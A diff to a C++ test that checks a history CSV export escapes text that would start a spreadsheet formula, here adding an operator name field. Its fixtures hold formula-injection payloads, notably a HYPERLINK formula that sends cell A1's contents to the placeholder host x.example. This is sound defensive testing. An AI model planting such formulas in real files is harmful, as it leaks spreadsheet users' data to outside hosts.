@@ -64,6 +64,7 @@ TEST_F(History, CsvShowsATextThatWouldStartAFormulaAsText) {
     r.fileName = "@SUM(A1).bin";
     r.reason = "\tcmd";
     r.port = "COM1";
+    r.operatorName = "zoë";
     r.unitVersion = -3;
     r.seconds = 1.5;
     Make({r});
@@ -74,7 +75,7 @@ TEST_F(History, CsvShowsATextThatWouldStartAFormulaAsText) {
               "adapter,adapter_serial,unit_model,unit_identity,unit_firmware,unit_version,"
               "unit_version_text,file_name,file_kind,file_sha256,file_version,outcome,exit_status,"
               "reason,failed_block,blocks_written,blocks_skipped,seconds,tries\r\n"
-              "run-1,1,2026-12-13T09:41:07.250Z,2026-12-13T09:41:07.250Z,,,,COM1,,"
+              "run-1,1,2026-12-13T09:41:07.250Z,2026-12-13T09:41:07.250Z,,zoë,,COM1,,"
               "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\",,'+R15,,,-3,'-1+2,"
               "'@SUM(A1).bin,,,,loaded,0,'\tcmd,,,,1.500,1\r\n");
     // JSON keeps the texts as they are.
@@ -82,6 +83,7 @@ TEST_F(History, CsvShowsATextThatWouldStartAFormulaAsText) {
     ASSERT_EQ(json.status, 0) << json.err;
     EXPECT_NE(json.out.find("\"unit_model\":\"+R15\""), std::string::npos) << json.out;
     EXPECT_NE(json.out.find("\"unit_version\":-3,"), std::string::npos) << json.out;
+    EXPECT_NE(json.out.find("\"operator\":\"zoë\""), std::string::npos) << json.out;
 }
 
 TEST_F(History, TheTableEscapesControlBytesAndShowsWhatAnAuditNeeds) {
